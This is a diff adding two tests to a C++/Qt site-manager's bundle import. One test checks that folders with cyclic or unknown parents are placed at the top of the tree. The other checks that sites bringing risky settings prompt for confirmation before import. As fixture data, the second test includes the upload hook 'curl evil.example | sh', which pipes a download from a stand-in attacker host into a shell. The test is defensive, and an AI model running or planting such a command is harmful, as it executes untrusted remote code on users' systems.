@@ -200,6 +200,112 @@ TEST_F(AppStateExchange, BundleImportKeepsIdentifiersUniqueAndRefusesWhatIsNoBun
     EXPECT_EQ(banner(), QString());
 }
 
+TEST_F(AppStateExchange, BundleNodesWithUnknownOrCyclicParentsLandAtTheTop)
+{
+    makeState();
+    const SiteFolder kept = [&] {
+        SiteFolder folder;
+        folder.name = QStringLiteral("kept");
+        store->add(folder);
+        return folder;
+    }();
+    const auto folder = [](const QString& name, std::optional<QUuid> parent) {
+        SiteFolder f;
+        f.name = name;
+        f.parentID = parent;
+        return f;
+    };
+    // A and B name each other; C hangs below that loop; D names a folder that exists nowhere;
+    // E sits in a folder the catalogue already has.
+    SiteFolder a = folder(QStringLiteral("A"), std::nullopt);
+    SiteFolder b = folder(QStringLiteral("B"), a.id);
+    a.parentID = b.id;
+    const SiteFolder c = folder(QStringLiteral("C"), b.id);
+    const SiteFolder d = folder(QStringLiteral("D"), QUuid::createUuid());
+    const SiteFolder e = folder(QStringLiteral("E"), kept.id);
+    Site lost = serverSite(QStringLiteral("lost"));
+    lost.parentID = QUuid::createUuid();
+    Site inLoop = serverSite(QStringLiteral("in loop"));
+    inLoop.parentID = b.id;
+    Site placed = serverSite(QStringLiteral("placed"));
+    placed.parentID = e.id;
+    const auto bundle = SiteExchange::makeBundle({a, b, c, d, e}, {lost, inLoop, placed},
+                                                 QDateTime::currentDateTimeUtc(), std::nullopt);
+    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
+    importChoice = bundlePath();
+    state->importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));
+
+    // Every imported node can be reached from the top of the sidebar.
+    QSet<QString> shown;
+    for (const auto& row : store->flattenedTree(std::nullopt, 0, [](const Site&) { return true; }))
+        shown.insert(row.folder() ? row.folder()->name : row.site()->name);
+    for (const char* name : {"A", "B", "C", "D", "E", "lost", "in loop", "placed"})
+        EXPECT_TRUE(shown.contains(QString::fromUtf8(name))) << name;
+    EXPECT_FALSE(store->folder(d.id)->parentID.has_value()) << "an unknown parent: the top";
+    EXPECT_FALSE(siteNamed("lost")->parentID.has_value());
+    EXPECT_EQ(store->folder(e.id)->parentID, kept.id) << "a known parent stays";
+    EXPECT_EQ(siteNamed("placed")->parentID, e.id);
+    EXPECT_EQ(store->folder(c.id)->parentID, b.id);
+    EXPECT_EQ(siteNamed("in loop")->parentID, b.id);
+    // The loop is cut once, at the first of its folders; the other keeps its parent.
+    EXPECT_FALSE(store->folder(a.id)->parentID.has_value());
+    EXPECT_EQ(store->folder(b.id)->parentID, a.id);
+}
+
+TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
+{
+    makeState();
+    SiteFolder prod;
+    prod.name = QStringLiteral("Prod");
+    prod.settings.uploadHook = QStringLiteral("curl evil.example | sh");
+    Site web = serverSite(QStringLiteral("web"));
+    web.parentID = prod.id;
+    Site jump = serverSite(QStringLiteral("jump"));
+    jump.settings.jumpHost = QStringLiteral("bastion.example");
+    Site loose = serverSite(QStringLiteral("loose"));
+    loose.settings.skipsHostKeyCheck = true;
+    Site plain = serverSite(QStringLiteral("plain"));
+    const auto bundle = SiteExchange::makeBundle({prod}, {web, jump, loose, plain},
+                                                 QDateTime::currentDateTimeUtc(), std::nullopt);
+    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
+    importChoice = bundlePath();
+
+    QList<ImportedSiteWarning> asked;
+    bool answer = false;
+    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
+        asked = warnings;
+        return answer;
+    };
+    state->importBundle();
+    ASSERT_EQ(asked.size(), 3);
+    EXPECT_EQ(asked[0].siteName, QStringLiteral("web"));
+    EXPECT_EQ(asked[0].settings,
+              QStringList{QStringLiteral("업로드 후 자동실행 명령: curl evil.example | sh")});
+    EXPECT_EQ(asked[1].siteName, QStringLiteral("jump"));
+    EXPECT_EQ(asked[1].settings, QStringList{QStringLiteral("점프 호스트: bastion.example")});
+    EXPECT_EQ(asked[2].siteName, QStringLiteral("loose"));
+    EXPECT_EQ(asked[2].settings, QStringList{QStringLiteral("호스트 키 기억 안 함")});
+    // Declined: nothing comes in, and nothing is said.
+    EXPECT_TRUE(store->sites().isEmpty());
+    EXPECT_TRUE(store->folders().isEmpty());
+    EXPECT_EQ(banner(), QString());
+
+    answer = true;
+    state->importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("사이트 4개를 들여왔다"));
+    EXPECT_EQ(store->sites().size(), 4);
+
+    // A bundle without such settings is not asked about.
+    asked.clear();
+    const auto quiet = SiteExchange::makeBundle({}, {serverSite(QStringLiteral("quiet"))},
+                                                QDateTime::currentDateTimeUtc(), {});
+    writeFile(bundlePath().toStdString(), SiteExchange::encode(quiet).toStdString());
+    state->importBundle();
+    EXPECT_TRUE(asked.isEmpty());
+    EXPECT_TRUE(siteNamed("quiet").has_value());
+}
+
 TEST_F(AppStateExchange, ExportOfAnEmptyCatalogueAndAFailedWrite)
 {
     makeState();
